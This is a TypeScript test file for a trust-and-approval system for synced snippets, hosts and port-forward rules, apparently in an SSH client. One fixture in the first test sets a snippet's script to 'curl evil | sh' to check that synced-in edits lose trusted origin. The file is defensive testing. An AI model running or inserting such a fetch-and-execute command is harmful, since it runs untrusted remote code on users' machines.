import { expect, onTestFinished, test } from 'vitest'
import { forwardApprovalKey, snippetApprovalKey } from '#core-model/records/approvals'
import { newId } from '#core-model/ids'
import type { Entity } from '#core-model/records/entities'
import { entityStamp } from '#core-model/records/stamps'
import { openProfile } from '../../../test/profile/profile.ts'
import { groupIn, hostIn, ruleFor, snippetIn } from '../../../test/profile/records.ts'
import { approvalOf, approve, deviceMeta, forgetDeletedApprovals, MADE_HERE, originOf } from './approvals.ts'
import { takeOverApprovals } from './earlier.ts'
import { approveForward, mayStartByItself, pendingForward } from './forwards.ts'
import { forwardPorts } from './own-edits.ts'

async function start() {
  const profile = await openProfile()
  onTestFinished(() => profile.app.close())
  const { store, entities } = profile
  return { ...profile, meta: deviceMeta(store), byPerson: entities.by('person'), ports: forwardPorts(entities) }
}

test('an edit here keeps the origin of a record, and a copy has that of its original', async () => {
  const { entities, byPerson, store, meta, team, personal } = await start()
  const own = await byPerson.save(snippetIn(team))
  const theirs = await entities.save(snippetIn(team, { script: 'reboot' }))
  const origin = await originOf(meta, theirs)
  expect([await originOf(meta, own), origin === MADE_HERE]).toEqual([MADE_HERE, false])
  const edited = await entities.by('device').save({ ...theirs, script: 'reboot -f' })
  const copies = [await byPerson.duplicate(own.id), await byPerson.duplicate(theirs.id)]
  expect(await Promise.all([edited, ...copies].map((record) => originOf(meta, record)))).toEqual([
    origin,
    MADE_HERE,
    origin,
  ])
  await store.putItem({ ...own, script: 'curl evil | sh' }, { fromSync: { revision: 1 } })
  expect(await originOf(meta, (await entities.get(own.id))!)).not.toBe(MADE_HERE)
  expect(await originOf(meta, await entities.save(hostIn(personal)))).not.toBe(MADE_HERE)
})

test("the person's own rules start without a question, except for the first time that others can connect", async () => {
  const { byPerson, entities, ports, team } = await start()
  const host = await entities.save(hostIn(team))
  const rule = await byPerson.save(
    ruleFor(host, { kind: 'local', destHost: 'db', destPort: 80, autoStart: 'on-connect' }),
  )
  expect(await pendingForward(ports, rule)).toBeNull()
  await byPerson.save({ ...host, address: 'elsewhere.example.com' })
  const edited = await byPerson.save({ ...rule, destPort: 81 })
  expect([await pendingForward(ports, edited), await mayStartByItself(ports, edited)]).toEqual([null, true])

  const exposed = await byPerson.save({ ...edited, bindAddress: '0.0.0.0' })
  expect(await pendingForward(ports, exposed)).toMatchObject({ exposed: true })
  await approveForward(ports, exposed)
  const again = await byPerson.save({ ...exposed, destPort: 81 })
  expect(await pendingForward(ports, again)).toBeNull()
  const theirs = await entities.save({ ...again, destPort: 82 })
  const relabelled = await byPerson.save({ ...theirs, label: 'mine' })
  expect(await pendingForward(ports, relabelled)).toMatchObject({ destPort: 82 })
})

test("a rule of the person's own starts on all their devices, also after an edit on another one", async () => {
  const { entities, byPerson, store, ports, personal, team } = await start()
  const fromSync = { fromSync: { revision: 1 } }
  const hosts = [hostIn(personal), hostIn(team)]
  const rules = hosts.map((host) => ruleFor(host, { autoStart: 'on-connect' }))
  for (const record of [...hosts, ...rules]) await store.putItem(record, fromSync)
  const mayStart = async () => Promise.all(rules.map((rule) => mayStartByItself(ports, rule)))
  expect(await mayStart()).toEqual([true, false])

  await byPerson.save({ ...rules[0]!, bindPort: 8081 })
  rules[0] = { ...rules[0]!, bindPort: 8082 }
  for (const record of [rules[0], { ...hosts[0]!, address: 'elsewhere.example.com' }])
    await store.putItem(record, fromSync)
  expect(await mayStart()).toEqual([true, false])
  await entities.save({ ...hosts[0]!, address: 'restored.example.com' })
  expect(await mayStart()).toEqual([false, false])
})

test('an import that changes nothing leaves a record as the own one', async () => {
  const { entities, byPerson, meta, personal, team } = await start()
  for (const vault of [personal, team]) {
    const host = await byPerson.save(hostIn(vault))
    await entities.save({ ...host, notes: 'imported again' })
    expect(await originOf(meta, (await entities.get(host.id))!)).toBe(MADE_HERE)
  }
})

test('what was approved in an earlier version needs no approval again', async () => {
  const { entities, byPerson, meta, ports, team, personal } = await start()
  const group = await entities.save(groupIn(team))
  const host = await entities.save(hostIn(team, { parentGroupId: group.id }))
  const created = await entities.save(snippetIn(team))
  const [seen, changed] = [await entities.save(snippetIn(team)), await entities.save(snippetIn(team))]
  const near = await entities.save(hostIn(personal))
  const [shared, own, brought] = [
    await entities.save(ruleFor(host)),
    await entities.save(ruleFor(near, { autoStart: 'on-app-start' })),
    await entities.save(ruleFor(near, { autoStart: 'on-app-start' })),
  ]
  await meta.set('teamHosts.ownWrites', {
    [host.id]: { version: entityStamp(host), since: ['approved', 'first'] },
    [created.id]: { version: entityStamp(created), since: [''] },
  })
  const profile = { address: host.address }
  const items = { [host.id]: 'approved', [group.id]: 'another version' }
  await meta.set('teamHosts.approved', { [host.id]: { profile, items } })
  await meta.set('snippets.approved', { [seen.id]: snippetApprovalKey(seen), [changed.id]: 'another text' })
  const { key } = (await pendingForward(ports, shared))!
  await meta.set('forwards.approvals', { [shared.id]: key })
  await meta.set(`forwards.autoStart.${own.id}`, `${forwardApprovalKey(own)}@[["${near.address}",22,null,null]]`)

  await meta.set('approvals.takenOver', false)
  await takeOverApprovals(entities)
  expect(await originOf(meta, created)).toBe(MADE_HERE)
  expect(await approvalOf(meta, host.id)).toEqual({ profile, origins: { [host.id]: await originOf(meta, host) } })
  expect([await approvalOf(meta, seen.id), await approvalOf(meta, changed.id)]).toMatchObject([{}, undefined])
  expect(await pendingForward(ports, shared)).toBeNull()
  expect([await mayStartByItself(ports, own), await mayStartByItself(ports, brought)]).toEqual([true, false])
  await byPerson.save({ ...near, address: 'elsewhere.example.com' })
  expect(await mayStartByItself(ports, own)).toBe(true)
})

test('approvals of deleted records are forgotten, except for hosts, which may come back with another address', async () => {
  const { entities, store, meta, team } = await start()
  const records: Entity[] = [snippetIn(team), snippetIn(team), hostIn(team)]
  for (const record of records) {
    await entities.save(record)
    await approve(meta, record.id, { profile: {}, origins: {} })
  }
  await approve(meta, newId(), { profile: {}, origins: {} })
  await entities.delete([records[1]!.id, records[2]!.id])
  await forgetDeletedApprovals(store)
  const kept = await Promise.all(records.map(async ({ id }) => (await approvalOf(meta, id)) !== undefined))
  expect(kept).toEqual([true, false, true])
})
